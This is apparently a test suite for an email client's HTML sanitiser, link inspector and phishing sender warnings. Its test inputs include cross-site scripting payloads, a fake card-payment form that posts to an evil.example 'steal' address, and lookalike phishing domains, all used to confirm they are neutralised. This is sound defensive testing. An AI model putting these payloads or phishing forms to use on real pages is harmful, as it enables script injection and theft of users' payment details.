import './lit-document.ts';
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { JSDOM, VirtualConsole, requestInterceptor } from 'jsdom';
import {
  BRAND_DOMAINS,
  LINK_SHORTENER_HOSTS,
  createReaderSafetyDecorator,
  inspectMailLink,
  messageLinks,
  safeRemoteImageUrl,
  sanitizeMailHtml,
  suspiciousSenderReasons,
  type MailMessageLike,
} from '../../window/mail-content-security.ts';
import { afterElement, beforeElement } from '../../window/slots.ts';
import { HOSTILE_HTML } from '../fixtures/hostile-html.ts';

const { window } = new JSDOM('<!DOCTYPE html><html><body></body></html>');
const parser = new window.DOMParser();
const sanitize = (html: unknown) => sanitizeMailHtml(html, { parser });

const XHTML = 'http://www.w3.org/1999/xhtml';
const KEPT = new Set([
  'a', 'p', 'div', 'span', 'br', 'hr', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'b', 'strong', 'i', 'em', 'u', 's',
  'del', 'blockquote', 'pre', 'code', 'ul', 'ol', 'li', 'table', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'img',
]);
const VOID = new Set(['br', 'hr', 'img']);

// What the reader gets: the result parsed into an element of a no-quirks page.
function readerParse(html: string): HTMLElement {
  const host = window.document.createElement('div');
  host.innerHTML = html;
  return host;
}

// The canonical form of a tree: text and attribute values escaped as the sanitiser does.
function canonical(parent: Node): string {
  const escape = (text: string) =>
    text
      .replace(/&/g, '&amp;')
      .replace(/</g, '&lt;')
      .replace(/>/g, '&gt;')
      .replace(/"/g, '&quot;')
      .replace(/'/g, '&#39;')
      .replace(/\r/g, '&#13;');
  let out = '';
  for (const node of Array.from(parent.childNodes)) {
    if (node.nodeType === window.Node.TEXT_NODE) {
      out += escape(node.nodeValue ?? '');
      continue;
    }
    const element = node as Element;
    out += `<${element.localName}`;
    for (const attribute of Array.from(element.attributes)) out += ` ${attribute.name}="${escape(attribute.value)}"`;
    out += '>';
    if (VOID.has(element.localName)) continue;
    if (element.localName === 'pre' && element.firstChild?.nodeValue?.startsWith('\n')) out += '\n';
    out += `${canonical(element)}</${element.localName}>`;
  }
  return out;
}

function assertInert(html: string, label: string): HTMLElement {
  for (const match of html.matchAll(/<(\/?)([^\s/>]*)/g)) {
    assert.ok(KEPT.has(match[2]), `${label}: unexpected markup <${match[1]}${match[2]}`);
  }
  const root = readerParse(html);
  const iterator = window.document.createNodeIterator(root, window.NodeFilter.SHOW_ALL);
  for (let node = iterator.nextNode(); node !== null; node = iterator.nextNode()) {
    if (node === root) continue;
    assert.ok(node.nodeType === window.Node.TEXT_NODE || node.nodeType === window.Node.ELEMENT_NODE, `${label}: node type ${node.nodeType}`);
    if (node.nodeType !== window.Node.ELEMENT_NODE) continue;
    const element = node as Element;
    assert.equal(element.namespaceURI, XHTML, `${label}: namespace`);
    assert.ok(KEPT.has(element.localName), `${label}: element ${element.localName}`);
    const allowed =
      element.localName === 'img' ? ['data-remote-src', 'alt'] : /^t[dh]$/.test(element.localName) ? ['colspan', 'rowspan'] : [];
    for (const name of element.getAttributeNames()) {
      assert.ok(allowed.includes(name), `${label}: attribute ${name} on ${element.localName}`);
      const value = element.getAttribute(name) ?? '';
      if (name === 'data-remote-src') assert.equal(new URL(value).protocol, 'https:', `${label}: blocked address ${value}`);
      if (name === 'colspan' || name === 'rowspan') assert.match(value, /^[0-9]{1,2}$/);
    }
  }
  return root;
}

describe('sanitizeMailHtml over hostile HTML', () => {
  for (const hostile of HOSTILE_HTML) {
    test(hostile.name, () => {
      const result = sanitize(hostile.html);
      const root = assertInert(result.html, hostile.name);
      assert.equal(result.remoteImageCount, root.querySelectorAll('img[data-remote-src]').length);
      if (hostile.remoteImages !== undefined) assert.equal(result.remoteImageCount, hostile.remoteImages);
      for (const text of hostile.keepsText ?? []) assert.ok(root.textContent?.includes(text), `${hostile.name}: shows ${JSON.stringify(text)}`);
      // Stable: the reader's parse builds exactly the tree that was serialised, and
      // sanitising the result again changes nothing.
      assert.equal(canonical(root), result.html, 'reparsed tree differs');
      const again = sanitize(result.html);
      assert.equal(again.html, result.html, 'second pass differs');
      assert.equal(again.remoteImageCount, result.remoteImageCount);
    });
  }
});

describe('sanitised output in a live page', () => {
  // A page that runs scripts and fetches what it is asked to, so that a handler that
  // fires or a request that leaves is seen.
  function livePage() {
    const requests: string[] = [];
    const dom = new JSDOM('<!DOCTYPE html><html><body><div id="reader"></div></body></html>', {
      runScripts: 'dangerously',
      url: 'https://app.invalid/',
      virtualConsole: new VirtualConsole(),
      resources: {
        // Every request is recorded and answered here; nothing reaches the network.
        interceptors: [
          requestInterceptor((request) => {
            requests.push(request.url);
            return new Response('', { status: 404 });
          }),
        ],
      },
    });
    const alerts: unknown[] = [];
    dom.window.alert = (message?: unknown) => alerts.push(message);
    const show = (html: string) => {
      const reader = dom.window.document.getElementById('reader')!;
      reader.innerHTML = html;
      for (const element of Array.from(reader.querySelectorAll('*'))) {
        for (const type of ['click', 'mouseover', 'focus', 'error', 'load', 'toggle']) {
          element.dispatchEvent(new dom.window.Event(type));
        }
      }
    };
    return { requests, alerts, show, close: () => dom.window.close() };
  }

  test('the page notices a live handler and a live request (harness check)', async () => {
    const page = livePage();
    page.show('<div onclick="alert(1)">x</div><link rel="stylesheet" href="https://evil.example/s.css">');
    await new Promise((resolve) => setTimeout(resolve, 50));
    assert.deepEqual(page.alerts, [1]);
    assert.deepEqual(page.requests, ['https://evil.example/s.css']);
    page.close();
  });

  test('no handler fires and no request leaves for any sanitised hostile case', async () => {
    const page = livePage();
    for (const hostile of HOSTILE_HTML) page.show(sanitize(hostile.html).html);
    await new Promise((resolve) => setTimeout(resolve, 50));
    assert.deepEqual(page.alerts, []);
    assert.deepEqual(page.requests, []);
    page.close();
  });
});

const longAddress = (length: number) => {
  const prefix = 'https://images.example/';
  return prefix + 'a'.repeat(length - prefix.length);
};

describe('sanitizeMailHtml results', () => {
  const cases: Array<{ name: string; html: unknown; html_out: string; remote?: number }> = [
    {
      name: 'a paragraph keeps only its text',
      html: '<p style="color:red" onclick="alert(1)" href="https://example.com/">Hello</p>',
      html_out: '<p>Hello</p>',
    },
    {
      name: 'unknown wrapper is unwrapped and its children cleaned',
      html: '<custom-wrapper><b onclick="alert(1)">Bold</b></custom-wrapper>',
      html_out: '<b>Bold</b>',
    },
    {
      name: 'script, noscript, template and video fallback go with their text',
      html: '<p>kept</p><script>one</script><noscript>two</noscript><template>three</template><video>four</video>',
      html_out: '<p>kept</p>',
    },
    {
      name: 'https image keeps alt and a blocked address',
      html: '<img src="https://images.example/logo.png" alt="Logo" width="1">',
      html_out: '<img data-remote-src="https://images.example/logo.png" alt="Logo">',
      remote: 1,
    },
    { name: 'plain-http image', html: '<img src="http://images.example/logo.png" alt="Logo">', html_out: '<img alt="Logo">', remote: 0 },
    { name: 'data-URL image', html: '<img src="data:image/png;base64,iVBORw0KGgo=" alt="Logo">', html_out: '<img alt="Logo">', remote: 0 },
    { name: 'image address of 2049 characters', html: `<img src="${longAddress(2049)}" alt="Logo">`, html_out: '<img alt="Logo">', remote: 0 },
    {
      name: 'image address of 2048 characters',
      html: `<img src="${longAddress(2048)}">`,
      html_out: `<img data-remote-src="${longAddress(2048)}">`,
      remote: 1,
    },
    { name: 'unquoted address is cut at its first slash', html: '<img src=https://images.example/a.png alt=x>', html_out: '<img alt="x">', remote: 0 },
    { name: 'image without src or alt', html: '<img title="t">', html_out: '<img>', remote: 0 },
    {
      name: 'character references in image attributes are decoded once',
      html: '<img src="https://images.example/a.png?w=1&amp;h=2" alt="Tom &amp; Jerry">',
      html_out: '<img data-remote-src="https://images.example/a.png?w=1&amp;h=2" alt="Tom &amp; Jerry">',
      remote: 1,
    },
    {
      name: 'blocked address of an earlier pass is kept',
      html: '<img data-remote-src="https://images.example/a.png" alt="a">',
      html_out: '<img data-remote-src="https://images.example/a.png" alt="a">',
      remote: 1,
    },
    {
      name: 'table cell spans of one or two digits',
      html: '<table><tr><td colspan="3">a</td><td colspan="100" rowspan="x">b</td><th rowspan=12>c</th></tr></table>',
      html_out: '<table><tbody><tr><td colspan="3">a</td><td>b</td><th rowspan="12">c</th></tr></tbody></table>',
    },
    { name: 'anchor keeps its text only', html: '<a href="https://example.com/" title="t">Go</a>', html_out: '<a>Go</a>' },
    { name: 'comments are removed', html: 'a<!-- hidden -->b', html_out: 'ab' },
    { name: 'text is escaped', html: `1 &lt; 2 &amp; "q" 'a'`, html_out: '1 &lt; 2 &amp; &quot;q&quot; &#39;a&#39;' },
    { name: 'document head is not shown', html: '<html><head><title>Subject</title></head><body><p>Body</p></body></html>', html_out: '<p>Body</p>' },
    { name: 'none becomes empty', html: undefined, html_out: '' },
    { name: 'a leading line feed in pre survives', html: '<pre>\n\nline</pre>', html_out: '<pre>\n\nline</pre>' },
    { name: 'a carriage return survives', html: 'a&#13;b', html_out: 'a&#13;b' },
    {
      name: 'a form keeps the words it shows: its text, labels, buttons and the values of its fields',
      html: '<form action="https://evil.example/steal"><p><label>Card number <input name=n value="4111"></label></p><button type=submit>Confirm payment</button><input type=submit value="Pay now"></form>',
      html_out: '<p>Card number  4111 </p>Confirm payment Pay now ',
    },
    {
      name: 'a list shows its chosen entry, a text area its text; hidden, password and tick-box fields show nothing',
      html: '<p><select><option>Small</option><option selected>Large</option></select> <textarea>Notes <b>here</b></textarea><input type=hidden value=secret><input type=password value=pw><input type=checkbox value=on></p>',
      html_out: '<p> Large  Notes &lt;b&gt;here&lt;/b&gt;</p>',
    },
    {
      name: 'scripts inside a form still go with their text',
      html: '<form><script>steal()</script><button onclick="x()">Go</button></form>',
      html_out: 'Go',
    },
    {
      name: 'a structure the parser rearranges settles',
      html: '<table><caption><p>x</p></caption><tr><td>c</td></tr></table>',
      html_out: '<p>x</p><table><tbody><tr><td>c</td></tr></tbody></table>',
    },
  ];
  for (const item of cases) {
    test(item.name, () => {
      const result = sanitize(item.html);
      assert.equal(result.html, item.html_out);
      assert.equal(result.remoteImageCount, item.remote ?? 0);
    });
  }

  test('only the first 100000 characters are cleaned', () => {
    const html = `<p>${'a'.repeat(99_990)}</p><p>hidden</p>`;
    const result = sanitize(html);
    assert.ok(!result.html.includes('hidden'));
    assert.equal(result.html, `<p>${'a'.repeat(99_990)}</p><p></p>`);
  });

  test("uses the page's DOMParser when none is given, and fails without one", () => {
    const global = globalThis as { DOMParser?: unknown };
    const saved = global.DOMParser;
    try {
      global.DOMParser = window.DOMParser;
      assert.equal(sanitizeMailHtml('<b onclick=x>b</b>').html, '<b>b</b>');
      delete global.DOMParser;
      assert.throws(() => sanitizeMailHtml('<b>b</b>'), /No HTML parser/);
    } finally {
      if (saved === undefined) delete global.DOMParser;
      else global.DOMParser = saved;
    }
  });
});

describe('safeRemoteImageUrl', () => {
  const cases: Array<[unknown, string | null]> = [
    ['https://images.example/a.png', 'https://images.example/a.png'],
    ['HTTPS://Images.Example/a b.png', 'https://images.example/a%20b.png'],
    ['https://[2001:db8::1]/a.png', 'https://[2001:db8::1]/a.png'],
    ['http://images.example/a.png', null],
    ['https://user:pw@images.example/a.png', null],
    ['https://user@images.example/a.png', null],
    ['//images.example/a.png', null],
    ['/a.png', null],
    ['data:image/png;base64,iVBORw0KGgo=', null],
    ['javascript:alert(1)', null],
    ['https://', null],
    [longAddress(2048), longAddress(2048)],
    [longAddress(2049), null],
    [42, null],
    [null, null],
  ];
  for (const [value, expected] of cases) {
    test(`${String(value).slice(0, 60)}`, () => assert.equal(safeRemoteImageUrl(value), expected));
  }
});

describe('brand and shortener tables', () => {
  test('five brands with their domain counts', () => {
    assert.deepEqual(
      Object.fromEntries(Object.entries(BRAND_DOMAINS).map(([brand, domains]) => [brand, domains.length])),
      { amazon: 2, apple: 2, google: 2, microsoft: 3, paypal: 1 },
    );
    for (const domains of Object.values(BRAND_DOMAINS)) for (const domain of domains) assert.equal(domain, domain.toLowerCase());
    assert.equal(LINK_SHORTENER_HOSTS.length, 5);
    assert.ok(Object.isFrozen(BRAND_DOMAINS) && Object.isFrozen(LINK_SHORTENER_HOSTS));
  });
});

describe('suspiciousSenderReasons', () => {
  const brand = (name: string, domain: string) => `The display name mentions ${name}, but the sender domain is ${domain}.`;
  const IDN = 'The sender address uses an internationalized domain that may imitate another domain.';
  const ADDRESS_LIKE = 'The address-like display name does not match the actual sender domain.';
  const cases: Array<[string, string, string, string[]]> = [
    ['full brand name on a foreign domain', 'The PayPal Customer Service Team', 'service@paypal-help.example', [brand('paypal', 'paypal-help.example')]],
    ['brand with a word outside the list', 'PayPal Inc', 'service@paypal-help.example', []],
    ['brand on its own domain', 'PayPal', 'service@paypal.com', []],
    ['brand on a subdomain of its domain', 'PayPal Security', 'alerts@mail.paypal.com', []],
    ['domain that only ends like the brand', 'PayPal', 'alerts@notpaypal.com', [brand('paypal', 'notpaypal.com')]],
    ['second domain of a brand', 'The Amazon Support', 'help@amazon.co.uk', []],
    ['suffixes in any number', 'Apple Payments Billing Account', 'x@apple-id.example', [brand('apple', 'apple-id.example')]],
    ['white space runs inside the name', '  Microsoft   Customer \n Service  ', 'help@example.com', [brand('microsoft', 'example.com')]],
    ['consumer mail domain of a brand', 'Microsoft Account Team', 'no-reply@outlook.com', []],
    ['brand word inside a longer name', 'Googler Digest', 'digest@example.com', []],
    ['address-like name on another domain', 'support@paypal.com', 'x@attacker.example', [ADDRESS_LIKE]],
    ['address-like name on the own domain', 'Billing@Attacker.Example', 'billing@attacker.example', []],
    ['name that is the address itself', 'jane@example.org', 'jane@example.org', []],
    ['address-like name needs a dot in its domain', 'root@localhost', 'x@example.com', []],
    ['internationalized domain comes first', 'PayPal', 'news@xn--pypal-4ve.com', [IDN, brand('paypal', 'xn--pypal-4ve.com')]],
    ['sender without @ uses the whole address', 'Google', 'google-alerts.example', [brand('google', 'google-alerts.example')]],
    ['no sender address', 'PayPal', '', []],
    ['address ending in @', 'PayPal', 'user@', []],
  ];
  for (const [name, sender, email, expected] of cases) {
    test(name, () => assert.deepEqual(suspiciousSenderReasons({ sender, email }), expected));
  }

  test('missing fields give no reasons', () => {
    assert.deepEqual(suspiciousSenderReasons({}), []);
    assert.deepEqual(suspiciousSenderReasons(null), []);
    assert.deepEqual(suspiciousSenderReasons({ sender: 7, email: 'a@b.example' }), []);
  });

  test('a long address-shaped name is checked without backtracking', () => {
    const name = `a@${'.'.repeat(50_000)}@x`;
    assert.deepEqual(suspiciousSenderReasons({ sender: name, email: 'x@example.com' }), []);
  });
});

describe('inspectMailLink', () => {
  const HTTP = 'unencrypted HTTP connection';
  const IDN = 'internationalized domain that may imitate another address';
  const IP = 'IP-address destination instead of a named website';
  const SHORT = 'shortened link hides its final destination';
  const brand = (name: string) => `hostname mentions ${name} without using its usual domain`;
  const cases: Array<[string, { url: string; host: string; reasons: string[] } | null]> = [
    ['https://www.example.com/a', { url: 'https://www.example.com/a', host: 'www.example.com', reasons: [] }],
    ['HTTPS://Example.COM', { url: 'https://example.com/', host: 'example.com', reasons: [] }],
    ['http://192.168.10.5/login', { url: 'http://192.168.10.5/login', host: '192.168.10.5', reasons: [HTTP, IP] }],
    ['http://0x7f.0.0.1/', { url: 'http://127.0.0.1/', host: '127.0.0.1', reasons: [HTTP, IP] }],
    ['https://[2001:db8::1]/x', { url: 'https://[2001:db8::1]/x', host: '[2001:db8::1]', reasons: [IP] }],
    ['https://bit.ly/abc', { url: 'https://bit.ly/abc', host: 'bit.ly', reasons: [SHORT] }],
    ['https://BIT.LY/abc', { url: 'https://bit.ly/abc', host: 'bit.ly', reasons: [SHORT] }],
    ['https://www.bit.ly/abc', { url: 'https://www.bit.ly/abc', host: 'www.bit.ly', reasons: [] }],
    ['https://paypal-login.example.net/', { url: 'https://paypal-login.example.net/', host: 'paypal-login.example.net', reasons: [brand('paypal')] }],
    ['https://paypal.com.evil.example/', { url: 'https://paypal.com.evil.example/', host: 'paypal.com.evil.example', reasons: [brand('paypal')] }],
    ['https://mypaypal.example/', { url: 'https://mypaypal.example/', host: 'mypaypal.example', reasons: [] }],
    ['https://www.paypal.com/signin', { url: 'https://www.paypal.com/signin', host: 'www.paypal.com', reasons: [] }],
    ['https://support.microsoft.com/', { url: 'https://support.microsoft.com/', host: 'support.microsoft.com', reasons: [] }],
    ['https://amazon-paypal.example/', { url: 'https://amazon-paypal.example/', host: 'amazon-paypal.example', reasons: [brand('amazon'), brand('paypal')] }],
    [
      'http://apple-support.icloud.example/',
      { url: 'http://apple-support.icloud.example/', host: 'apple-support.icloud.example', reasons: [HTTP, brand('apple')] },
    ],
    ['https://xn--pypal-4ve.com/', { url: 'https://xn--pypal-4ve.com/', host: 'xn--pypal-4ve.com', reasons: [IDN] }],
    ['https://p\u0430ypal.com/', { url: 'https://xn--pypal-4ve.com/', host: 'xn--pypal-4ve.com', reasons: [IDN] }],
    ['https://example.com/path).', { url: 'https://example.com/path', host: 'example.com', reasons: [] }],
    [`https://example.com/a?b=1"'>]}`, { url: 'https://example.com/a?b=1', host: 'example.com', reasons: [] }],
    ['mailto:someone@example.com', null],
    ['javascript:alert(1)', null],
    ['ftp://files.example/', null],
    ['https://user:pass@example.com/', null],
    ['https://user@example.com/', null],
    ['www.example.com', null],
    ['', null],
  ];
  for (const [text, expected] of cases) {
    test(text || '(empty)', () => assert.deepEqual(inspectMailLink(text), expected));
  }

  test('not text gives none', () => assert.equal(inspectMailLink(42), null));

  test('a long run of trailing punctuation is cut without backtracking', () => {
    assert.equal(inspectMailLink(`https://example.com/${'.'.repeat(50_000)}x`)?.host, 'example.com');
    assert.equal(inspectMailLink(`https://example.com/x${'.'.repeat(50_000)}`)?.url, 'https://example.com/x');
  });
});

describe('messageLinks', () => {
  test('links in the text, then the listed ones, each inspected once', () => {
    const message: MailMessageLike = {
      body: ['See https://example.com/a). Or HTTP://Example.org/x<b> and', `"https://quoted.example/q" 'https://apos.example/'`],
      links: ['https://example.com/a)', 'https://listed.example/', 'mailto:x@example.com', 'https://listed.example/', 7],
    };
    assert.deepEqual(
      messageLinks(message).map((link) => link.url),
      [
        'https://example.com/a',
        'http://example.org/x',
        'https://quoted.example/q',
        'https://apos.example/',
        // A different raw text for the same address is a different entry.
        'https://example.com/a',
        'https://listed.example/',
      ],
    );
  });

  test('a message with 40 distinct links lists 30', () => {
    const body = Array.from({ length: 40 }, (_, index) => `https://site${index}.example/`);
    const links = messageLinks({ body });
    assert.equal(links.length, 30);
    assert.equal(links[29].url, 'https://site29.example/');
  });

  test('a bare scheme is not a link; missing lists are ignored', () => {
    assert.deepEqual(messageLinks({ body: ['go to https:// now'] }), []);
    assert.deepEqual(messageLinks({ body: 'https://example.com/', links: 'https://example.com/' }), []);
    assert.deepEqual(messageLinks(undefined), []);
  });
});

describe('reader decoration', () => {
  type Opened = { reader: HTMLElement; toasts: string[]; opened: string[]; innerCalls: number[] };

  function setUp(messages: MailMessageLike[], openExternal: (url: string) => Promise<unknown>, withReplyBar = true) {
    const document = window.document;
    const reader = document.createElement('section');
    document.body.replaceChildren(reader);
    const toasts: string[] = [];
    const opened: string[] = [];
    const innerCalls: number[] = [];
    // The base opener rebuilds the reader: header, body, reply bar.
    const inner = (id: number) => {
      innerCalls.push(id);
      reader.innerHTML = `<header class="reader-header">h</header><div class="reader-body">b</div>${
        withReplyBar ? '<div class="reply-bar">r</div>' : ''
      }`;
    };
    const decorate = createReaderSafetyDecorator({
      state: { messages },
      document,
      reader: () => {
        const header = reader.querySelector('.reader-header');
        const replyBar = reader.querySelector('.reply-bar');
        return header && { afterHeader: afterElement(header), beforeReplyBar: replyBar && beforeElement(replyBar) };
      },
      openExternal: (url) => {
        opened.push(url);
        return openExternal(url);
      },
      toast: (text) => toasts.push(text),
    });
    const result: Opened = { reader, toasts, opened, innerCalls };
    return { open: decorate(inner), ...result };
  }

  const risky: MailMessageLike = {
    id: 7,
    sender: 'PayPal Support',
    email: 'alerts@paypa1-billing.example',
    body: ['Pay at http://192.168.0.9/pay and https://example.com/'],
    links: [],
  };

  test('sender warning below the header and the links section above the reply bar', () => {
    const page = setUp([risky], async () => ({ opened: true }));
    page.open(7);
    assert.deepEqual(page.innerCalls, [7]);
    const parts = Array.from(page.reader.children).map((child) => child.className);
    assert.deepEqual(parts, ['reader-header', 'mail-sender-warning', 'reader-body', 'mail-links', 'reply-bar']);

    const warning = page.reader.querySelector('.mail-sender-warning')!;
    assert.equal(warning.querySelector('h3')?.textContent, 'Sender details may be misleading');
    assert.deepEqual(
      Array.from(warning.querySelectorAll('li')).map((item) => item.textContent),
      ['The display name mentions paypal, but the sender domain is paypa1-billing.example.'],
    );
    assert.equal(
      warning.querySelector('p')?.textContent,
      'Sender names and addresses can be forged. Verify the sender through a trusted channel.',
    );

    const section = page.reader.querySelector('.mail-links')!;
    assert.equal(section.querySelector('h3')?.textContent, 'Links in this message');
    assert.equal(
      section.querySelector('.mail-links-warning')?.textContent,
      'Some links show warning signs. Every link requires confirmation before it opens.',
    );
    const cards = Array.from(section.querySelectorAll('.mail-link-card'));
    assert.deepEqual(
      cards.map((card) => [
        card.classList.contains('is-warning'),
        card.querySelector('.mail-link-title')?.textContent,
        card.querySelector('.mail-link-host')?.textContent,
        card.querySelector('.mail-link-reasons')?.textContent ?? null,
        card.querySelector('button')?.textContent,
      ]),
      [
        [true, 'Potentially unsafe link', '192.168.0.9', 'unencrypted HTTP connection; IP-address destination instead of a named website', 'Review & open'],
        [false, 'External link', 'example.com', null, 'Review & open'],
      ],
    );
  });

  test('hostile texts are shown as text, never as markup', () => {
    const page = setUp(
      [{ id: 3, sender: 'support@<img src=x onerror=alert(1)>.example', email: 'a@b.example', body: [], links: ['https://x.example/<b>'] }],
      async () => ({}),
    );
    page.open(3);
    assert.equal(page.reader.querySelectorAll('img, b').length, 0);
  });

  test('a clean message with safe links gets no warning and no warning note', () => {
    const page = setUp([{ id: 1, sender: 'Jane', email: 'jane@example.org', body: ['https://example.org/'] }], async () => ({}));
    page.open(1);
    assert.equal(page.reader.querySelector('.mail-sender-warning'), null);
    assert.equal(page.reader.querySelector('.mail-links-warning'), null);
    assert.equal(page.reader.querySelectorAll('.mail-link-card').length, 1);
  });

  test('nothing is added for a message that is not loaded, without links, or without a reply bar', () => {
    const missing = setUp([risky], async () => ({}));
    missing.open(99);
    assert.deepEqual(missing.innerCalls, [99]);
    assert.equal(missing.reader.children.length, 3);

    const noLinks = setUp([{ ...risky, body: ['no links here'] }], async () => ({}));
    noLinks.open(7);
    assert.equal(noLinks.reader.querySelector('.mail-links'), null);
    assert.ok(noLinks.reader.querySelector('.mail-sender-warning'));

    const noBar = setUp([risky], async () => ({}), false);
    noBar.open(7);
    assert.equal(noBar.reader.querySelector('.mail-links'), null);
  });

  test('"Review & open" hands the address to the host and is disabled meanwhile', async () => {
    let finish: (value: unknown) => void = () => {};
    const page = setUp([risky], () => new Promise((resolve) => (finish = resolve)));
    page.open(7);
    const button = page.reader.querySelector<HTMLButtonElement>('.mail-link-card button')!;
    button.click();
    assert.equal(button.disabled, true);
    assert.deepEqual(page.opened, ['http://192.168.0.9/pay']);
    finish({ opened: false });
    await new Promise((resolve) => setTimeout(resolve, 0));
    assert.equal(button.disabled, false);
    assert.deepEqual(page.toasts, []);
  });

  test('a refusal is shown as a toast, with a fallback text, and the button comes back', async () => {
    const failures: unknown[] = [new Error('Only standard web links can be opened from mail.'), {}, undefined];
    const page = setUp([risky], () => Promise.reject(failures.shift()));
    page.open(7);
    const button = page.reader.querySelector<HTMLButtonElement>('.mail-link-card button')!;
    for (let attempt = 0; attempt < 3; attempt += 1) {
      button.click();
      await new Promise((resolve) => setTimeout(resolve, 0));
      assert.equal(button.disabled, false);
    }
    assert.deepEqual(page.toasts, ['Only standard web links can be opened from mail.', 'Could not open this link', 'Could not open this link']);
  });
});
